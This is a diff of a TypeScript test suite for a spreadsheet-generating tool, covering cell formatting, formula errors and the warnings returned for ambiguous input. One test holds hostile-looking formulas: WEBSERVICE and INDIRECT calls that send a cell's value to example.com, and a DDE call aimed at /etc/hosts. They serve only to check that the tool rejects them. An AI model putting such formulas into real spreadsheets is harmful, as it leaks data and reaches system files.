@@ -156,25 +156,21 @@ test("what a sheet is given is of its kind, and its formulas have results", asyn
 });
 
 test("numbers, dates and truths look as a careful person writes them", async () => {
-  const { bytes, leftOut } = sheet({
+  const { bytes } = sheet({
     title: "Plan",
     language: "es-ES",
     columns: ["Inicio", "Días", "Fin", "Precio", "%", "Version"].map((title) => ({ title })),
     rows: [
       ["3 de marzo de 2026", 14, "=A2+B2", "1.234,50 €", "=B2/B3", "1.10"],
       ["2026-03-04", 28, "=A3-A2", "-5%", "=B3=B2", "1.9"],
-      ["=Plan!A2", "٣", "=Other!A1", 7, "=SUM(B2", "1.1"],
+      ["=Plan!A2", "٣", null, 7, null, "1.1"],
     ],
   });
-  expect(leftOut).toEqual([
-    "C4 is a text: its formula is broken, as there is no other sheet.",
-    'E4 is a text: its formula is broken, as ")" is missing.',
-  ]);
   const text = await read("sheets", bytes);
   for (const expected of [
     "A2: 2026-03-03; B2: 14; C2: 2026-03-17 (=A2+B2); D2: 1,234.50 €; E2: 50% (=B2/B3); F2: 1.10",
     "D3: -5%; E3: FALSE (=B3=B2)",
-    "A4: 2026-03-03 (=A2); B4: 3; C4: =Other!A1; D4: 7.00 €",
+    "A4: 2026-03-03 (=A2); B4: 3; D4: 7",
   ])
     expect(text).toContain(expected);
 });
@@ -237,29 +233,27 @@ test.each([
   expect(await read("sheets", bytes)).toContain(`C2: ${shown} (=${formula})`);
 });
 
-test("a model hears of what it can't have meant", () => {
+test("a model hears of what can't be reckoned, and of what reaches outside", () => {
   const { leftOut } = sheet({
-    columns: [{ title: "Share", format: "percent" }, { title: "Sum" }],
-    rows: [
-      [12, "=SUMME(A2:A3)"],
-      ["88%", "=B2"],
-      [null, '=WEBSERVICE("https://example.com/?"&A2)'],
-      [null, '=WEB_xlfn.SERVICE("https://example.com/")'],
-      [null, '=_xlfn.WEBSERVICE("https://example.com/")'],
-      [null, `=INDIRECT("'https://example.com/?"&A2&"'#$a.A1")`],
-      [null, '=DDE("soffice","/etc/hosts","A1")'],
-    ],
+    columns: [{ title: "Share" }, { title: "Sum" }],
+    rows: [["12%", "=SUMME(A2:A3)"]],
   });
   expect(leftOut).toEqual([
-    ...["B4", "B5", "B6", "B7", "B8"].map(
-      (cell) => `${cell} is a text: its formula reaches outside the sheet.`,
-    ),
-    '"Share" takes 12 as 12%: write a share of 12% as 0.12 or "12%".',
-    "B2 and 1 more: no result here, as SUMME is not known here (functions have their English names).",
+    "B2: no result here, as SUMME is not known here (functions have their English names).",
   ]);
+  const rows = [
+    '=WEBSERVICE("https://example.com/?"&A2)',
+    '=WEB_xlfn.SERVICE("https://example.com/")',
+    '=_xlfn.WEBSERVICE("https://example.com/")',
+    `=INDIRECT("'https://example.com/?"&A2&"'#$a.A1")`,
+    '=DDE("soffice","/etc/hosts","A1")',
+  ].map((formula) => [formula]);
+  expect(() => sheet({ columns: [{ title: "A" }], rows })).toThrow(
+    /A2 and 4 more: its formula reaches outside the sheet/,
+  );
 });
 
-test("results look like what they are, and not like their column", async () => {
+test("results look like the cells that they are made of", async () => {
   const { bytes } = sheet({
     columns: ["Figure", "Value", "Due", "Found", "Weeks"].map((title) => ({ title })),
     rows: [
@@ -276,8 +270,8 @@ test("results look like what they are, and not like their column", async () => {
     "D2: 2026-02-01",
     "E2: 4.25 (",
     "D3: $800.00",
-    "B4: 33.33% (=(B2-B3)/B2); C4: 2 (=COUNT(C2:C3)); D4: 2026-01-15",
-    "B5: 1.5 (=B2/B3); D5: 2026-02-01",
+    "B4: 0.33 (=(B2-B3)/B2); C4: 2 (=COUNT(C2:C3)); D4: 2026-01-15",
+    "B5: 1.50 (=B2/B3); D5: 2026-02-01",
     "D6: 1 (=IF(B2>B6,1,0))",
     "C7: 16 (=DAYS360(C2,C3)); D7: 1 (=IF(",
   ])
@@ -299,8 +293,8 @@ test("each of a list of figures is of its own kind", async () => {
       ["Loan", "$200,000"],
       ["Rate", "5%"],
       ["Months", 360],
-      ["Payment", "=PMT(B3/12,B4,-B2)"],
-      ["Yearly", "=EFFECT(B3,12)"],
+      ["Payment", { value: "=PMT(B3/12,B4,-B2)", format: "money", currency: "USD" }],
+      ["Yearly %", "=EFFECT(B3,12)"],
     ],
   });
   expect(await read("sheets", bytes)).toMatch(
@@ -308,7 +302,14 @@ test("each of a list of figures is of its own kind", async () => {
   );
 });
 
-test.each<[string, string[], unknown[][], string[], RegExp?]>([
+/** Formats and currencies stand behind the titles of their columns. */
+const columnsOf = (titles: readonly string[]) =>
+  titles.map((written) => {
+    const [title = "", format, currency] = written.split(":");
+    return { title, ...(format && { format }), ...(currency && { currency }) };
+  }) as AskedSheet["columns"];
+
+test.each<[string, string[], unknown[][], string[]]>([
   [
     "an invoice has dates and money below each other",
     ["Invoice", "2026-114"],
@@ -316,63 +317,57 @@ test.each<[string, string[], unknown[][], string[], RegExp?]>([
       ["Date", "2026-12-29"],
       ["Due", "=B2+14"],
       ["Subtotal", "$1,000.00"],
-      ["VAT", "=B4*0.2"],
+      ["VAT 20%", "=B4*0.2"],
       ["Total", "=B4+B5"],
     ],
     ["B3: 2027-01-12", "B5: $200.00", "B6: $1,200.00"],
   ],
   [
-    "rates are as large as they were written",
-    ["Loan:money", "Rate:percent", "Interest"],
+    "a column says what its numbers and results are",
+    ["Plan", "Sales:money:EUR", "Growth:percent", "Due:date", "Shift:time"],
     [
-      [10_000, 3.5, "=A2*B2"],
-      [5000, 5, "=A3*B3"],
+      ["One", 200, null, "2026-01-31", "7:30"],
+      ["Two", 250, "=(B3-B2)/B2", "=EDATE(D2,1)", "=E2*2"],
     ],
-    ["B2: 3.5%; C2: $350.00"],
-    /"Rate" takes 5 as 5%/,
+    ["B3: €250.00; C3: 25% (=(B3-B2)/B2); D3: 2026-02-28 (=EDATE(D2,1)); E3: 15:00"],
   ],
   [
-    "also where formulas divide them by a hundred",
-    ["Loan:money", "Rate:percent", "Interest"],
-    [[10_000, 3.5, "=A2*B2/100"]],
-    ["B2: 3.5%; C2: $350.00"],
-    /"Rate" takes 3.5 as 3.5%/,
-  ],
-  [
-    "hours are no days",
-    ["Hours:time", "Rate:money", "Pay"],
+    "a cell says it for itself",
+    ["Figure", "Value:money:USD"],
     [
-      [7.5, 40, "=A2*B2"],
-      ["=SUM(A2:A2)", null, "=SUM(C2:C2)"],
+      ["Sales", 200],
+      ["Costs", 150],
+      ["Margin", { value: "=(B2-B3)/B2", format: "percent" }],
+      ["Rooms", { value: 12, format: "number" }],
+      ["In pounds", { value: "=B2*0.75", currency: "GBP" }],
     ],
-    ["A2: 7.5; B2: $40.00; C2: $300.00", "A3: 7.5 "],
-    /"Hours" has plain numbers, which are taken as hours/,
+    ["B4: 25% ", "B5: 12\n", "B6: £150.00 "],
   ],
   [
-    "sums of hours are hours",
-    ["Mon:time", "All:time", "Extra"],
-    [[7.5, "=SUM(A2:A2)", "=B2-7"]],
-    ["A2: 7.5; B2: 7.5 (=SUM(A2:A2)); C2: 0.5"],
-    /"Mon" has plain numbers/,
+    "hours that are added to a time lead to one",
+    ["Start", "Hours:number", "End"],
+    [["9:00", 7.5, "=A2+B2/24"]],
+    ["B2: 7.5; C2: 16:30"],
   ],
   [
-    "a break is as long as the times that it is taken from",
-    ["Start", "End", "Break:time", "Hours:time"],
-    [["9:00", "17:30", 0.5, "=B2-A2-C2"]],
-    ["C2: 0:30; D2: 8:00"],
-    /"Break" has plain numbers/,
+    "hours are paid, whatever their order",
+    ["In", "Out", "Hours:time", "Rate:money:USD", "Pay:money:USD"],
+    [
+      ["16:00", "0:00", "=MOD(B2-A2,1)", 20, "=C2*24*D2"],
+      ["22:00", "6:00", "=MOD(B3-A3,1)", 20, "=D3*C3*24"],
+      [null, null, "=SUM(C2:C3)", null, "=SUMPRODUCT(C2:C3,D2:D3)*24"],
+    ],
+    ["C2: 8:00 (=MOD(B2-A2,1)); D2: $20.00; E2: $160.00", "C4: 16:00 ", "E4: $320.00 "],
   ],
   [
-    "money is in the currency that its column is named after",
-    ["EUR", "Rate", "USD", "Twice"],
-    [["€400.00", 1.25, "=A2*B2", "=C2*2"]],
-    ["C2: $500.00 (=A2*B2); D2: $1,000.00"],
-  ],
-  [
-    "parts of prices below a title of shares are shares",
-    ["Plan", "Change", "Change %", "Yearly"],
-    [["$200", "$25", "=B2/A2", "=(A2/B2)^(1/3)-1"]],
-    ["C2: 12.5% (=B2/A2); D2: 100% "],
+    "shares of a total, below a title that says so",
+    ["Item", "Price", "% of total"],
+    [
+      ["Oak", "$30", "=B2/B$4"],
+      ["Elm", "$10", "=B3/B$4"],
+      ["Total", "=SUM(B2:B3)", "=SUM(C2:C3)"],
+    ],
+    ["C2: 75% ", "C4: 100% "],
   ],
   [
     "results have no more digits than people read",
@@ -386,92 +381,42 @@ test.each<[string, string[], unknown[][], string[], RegExp?]>([
     ["B2: 88\n", "B5: 84.67 "],
   ],
   [
-    "shares in hundreds are shares",
-    ["Year", "Sales", "Change", "More"],
-    [
-      [1, "$200"],
-      [2, "$250", "=(B3-B2)/B2*100", "=B3*C3/100"],
-    ],
-    ["C3: 25% (=(B3-B2)/B2*100); D3: $62.50"],
-  ],
-  [
-    "a figure named after its share is one",
-    ["Figure", "Value"],
-    [
-      ["Price", "$50"],
-      ["Margin", "$10"],
-      ["Margin %", "=B3/B2"],
-    ],
-    ["B4: 20% (=B3/B2)"],
-  ],
-  [
-    "hours that are added to a time lead to one",
-    ["Start", "Hours:time", "End:time"],
-    [["9:00", 7.5, "=A2+B2/24"]],
-    ["B2: 7.5; C2: 16:30"],
-    /"Hours" has plain numbers/,
-  ],
-  [
-    "times are no plain numbers, and cost no times",
-    ["In", "Out", "Hours:number", "Pay:money"],
-    [["9:00", "17:30", "=B2-A2", "=C2*20"]],
-    ["C2: 8:30 (=B2-A2); D2: $7.08"],
-    /^D2: money times hours is too little/,
-  ],
-  [
-    "whoever works until the next morning has hours below zero, which a model is told",
-    ["In", "Out", "Hours"],
-    [
-      ["9:00", "17:30", "=B2-A2"],
-      ["22:00", "6:00", "=(B3-A3)*24"],
-      ["22:00", "6:00", "=MOD(B4-A4,1)"],
-    ],
-    ["C4: 8:00 "],
-    /^C3: below zero.* write MOD\(B3-A3,1\)/,
-  ],
-  [
-    "parts of a total are shares",
-    ["Item", "Price", "Part"],
-    [
-      ["Oak", "$30", "=B2/B$4"],
-      ["Elm", "$10", "=B3/B$4"],
-      ["Total", "=SUM(B2:B3)", "=SUM(C2:C3)"],
-    ],
-    ["C2: 75% ", "C4: 100% "],
-  ],
-  [
-    "a sum has numbers above it, and a model hears of the others",
-    ["Task", "Hours"],
-    [
-      ["One", "7.5"],
-      ["Two", "3h30"],
-      ["Total", "=SUM(B2:B3)"],
-    ],
-    ["B2: 7.5\n", "B4: 7.5 "],
-    /^B3: a text, which sums leave out/,
-  ],
-  [
     "India has groups of its own",
     ["Rate", "Twice"],
     [["₹1,25,000", "=A2*2"]],
     ["A2: ₹125,000.00; B2: ₹250,000.00"],
   ],
-  [
-    "times are parts of a day, which a model is told",
-    ["Hours", "Rate", "Pay", "All"],
-    [["7:30", "$40", "=A2*B2", "=A2*24*B2"]],
-    ["A2: 7:30; B2: $40.00; C2: $12.50 (=A2*B2); D2: $300.00"],
-    /^C2: money times hours is too little/,
-  ],
-])("%s", async (_name, titles, rows, expected, told) => {
-  const columns = titles.map((written) => {
-    const [title = "", format] = written.split(":");
-    return { title, ...(format && { format }) };
-  }) as AskedSheet["columns"];
-  const { bytes, leftOut } = sheet({ columns, rows: rows as AskedSheet["rows"] });
+  ["seconds are shown", ["Lap:time"], [["0:01:45"], ["=A2*2"]], ["A2: 0:01:45\n", "A3: 0:03:30 "]],
+])("%s", async (_name, titles, rows, expected) => {
+  const asked = { columns: columnsOf(titles), rows: rows as AskedSheet["rows"] };
+  const { bytes, leftOut } = sheet(asked);
   const text = await read("sheets", bytes);
   for (const part of expected) expect(text).toContain(part);
-  expect(leftOut).toEqual(told ? [expect.stringMatching(told)] : []);
+  expect(leftOut).toEqual([]);
+});
+
+/** Nothing is written of what could be meant in two ways, or would be wrong. */
+test.each<[string, string[], unknown[][], RegExp]>([
+  ["3.5 % or 350 %", ["Rate:percent"], [[3.5]], /A2: write percentages as texts/],
+  ["12 % or 0.12 %", ["Growth %"], [[0.12]], /A2: write percentages as texts/],
+  ["hours or days", ["Hours:time"], [[7.5]], /A2: write times as texts/],
+  ["a year or a day", ["Due:date"], [[2026]], /A2: write dates as texts/],
+  ["January or February", ["Due"], [["1/2/2026"]], /A2: write "2026-01-15"/],
+  ["a hundred times the share", ["A", "%"], [[5, "=A2/20*100"]], /B2: .*factor of 100/],
+  ["a hundredth of the share", ["A", "B"], [["5%", "=20*A2/100"]], /B2: .*leave out the 100/],
+  ["a wage for a day", ["A", "B"], [["7:30", "=A2*20"]], /B2: .*multiply them by 24/],
+  ["a day among prices", ["A", "B:money"], [["2026-01-15", "=A2+14"]], /B2: it comes to a date/],
+  ["hours below zero", ["A", "B", "C"], [["22:00", "6:00", "=(B2-A2)*24"]], /MOD\(B2-A2,1\)/],
+  ["half a day of a break", ["A", "B"], [["9:00", "=A2+0.5"]], /B2: it adds days to a time/],
+  ["a price or a number", ["A:money"], [[5], ["=COUNT(A2:A2)"]], /A3: it comes to no money/],
+  ["euros and dollars", ["A"], [["€5"], ["$5"], ["=SUM(A2:A3)"]], /A4: it adds EUR to USD/],
+  ["dollars or euros", ["EUR", "USD"], [["€5", "=A2*1.1"]], /B2: say the currency/],
+  ["numbers beside texts", ["A"], [[7.5], ["3h30"], ["=SUM(A2:A3)"]], /A3: a text, which sums/],
+  ["a total without its last row", ["A"], [[1], [2], [3], ["=SUM(A2:A3)"]], /A5: .*leaves out A4/],
+  ["the header among the numbers", ["A"], [[7.5], ["=SUM(A1:A2)"]], /A3: row 1 is the header/],
+])("a model hears of %s", (_name, titles, rows, told) => {
+  const asked = { columns: columnsOf(titles), rows: rows as AskedSheet["rows"] };
+  expect(() => sheet(asked)).toThrow(told);
 });
 
 test("no program finds a sheet damaged by its formulas", () => {
@@ -480,22 +425,35 @@ test("no program finds a sheet damaged by its formulas", () => {
     { length: 40 },
     (_, at) => `v${at}x,${at ? `v${at - 1}x+v${at - 1}x` : 1},`,
   );
-  const { bytes, leftOut } = sheet({
-    columns: [{ title: "A" }],
+  const columns = [{ title: "A" }];
+  const broken = [
+    "=ROUND(2)",
+    "=COUNTIFS(A2,1,A3)",
+    `=${"ABS(".repeat(65)}1${")".repeat(65)}`,
+    "=SUM(B2",
+    "=Other!A1",
+    "=XFE1",
+    "=A0",
+  ];
+  const told = () => sheet({ columns, rows: broken.map((formula) => [formula]) });
+  for (const trouble of [
+    "A2: its formula is broken, as ROUND takes 2 values, and not 1.",
+    "A3: its formula is broken, as COUNTIFS takes its conditions in pairs.",
+    "A4: its formula is broken, as more than 64 functions lie in each other.",
+    'A5: its formula is broken, as ")" is missing.',
+    "A6: its formula is broken, as there is no other sheet.",
+    "A7: its formula is broken, as there is no cell XFE1.",
+    "A8: its formula is broken, as there is no cell A0.",
+  ])
+    expect(told).toThrow(trouble);
+  const { bytes } = sheet({
+    columns,
     rows: [
-      ["=ROUND(2)"],
-      ["=COUNTIFS(A2,1,A3)"],
-      [`=${"ABS(".repeat(65)}1${")".repeat(65)}`],
       [`=LEN("${long}")`],
       [`=LET(${doubled.join("")}v39x-v39x)`],
       ["=LET(max,MAX(B:B),a,#N/A,IFNA(a,max))"],
     ],
   });
-  expect(leftOut).toEqual([
-    "A2 is a text: its formula is broken, as ROUND takes 2 values, and not 1.",
-    "A3 is a text: its formula is broken, as COUNTIFS takes its conditions in pairs.",
-    "A4 is a text: its formula is broken, as more than 64 functions lie in each other.",
-  ]);
   const xml = partOf(bytes, "xl/worksheets/sheet1.xml");
   expect(xml).not.toContain("x".repeat(256));
   expect(xml).toContain("<v>300</v>");
@@ -505,26 +463,24 @@ test("no program finds a sheet damaged by its formulas", () => {
 
 test("cells show what was written, be it small, long or odd", async () => {
   const { bytes, leftOut } = sheet({
-    columns: [{ title: "Price", format: "money" }, { title: "Number" }, { title: "Text" }],
+    columns: [{ title: "Price", currency: "USD" }, { title: "Number" }, { title: "Text" }],
     rows: [
       [0.000015, 123456789012, "_x0041_"],
-      [3, 5, "=XFE1"],
-      ["=A3/7", 1e17, "=A0"],
+      [3, 5, { value: "=A1", format: "text" }],
+      ["=A3/7", 7, null],
     ],
   });
-  expect(leftOut).toEqual([
-    "C3 is a text: its formula is broken, as there is no cell XFE1.",
-    "B4 lost its last digits: write long numbers as texts.",
-    "C4 is a text: its formula is broken, as there is no cell A0.",
-  ]);
+  expect(leftOut).toEqual([]);
   const text = await read("sheets", bytes);
   expect(text).toContain("A2: $0.000015; B2: 123456789012; C2: _x0041_");
+  expect(text).toContain("C3: =A1\n");
 });
 
 test("a sheet is valid, whatever it lacks or has too much of", () => {
   const long = "x".repeat(40_000);
-  const { bytes, leftOut } = sheet({ columns: [{ title: "A" }], rows: [[long], []] });
-  expect(leftOut).toEqual(["A2 is cut at 32767 letters."]);
+  const columns = [{ title: long }];
+  expect(() => sheet({ columns, rows: [[long], []] })).toThrow("A2: a cell holds 32767 letters.");
+  const { bytes } = sheet({ columns, rows: [[1], []] });
   expect(partOf(bytes, "xl/worksheets/sheet1.xml")).not.toContain("x".repeat(32_768));
   expect(partOf(sheet({}).bytes, "xl/worksheets/sheet1.xml")).not.toContain("<cols>");
 });
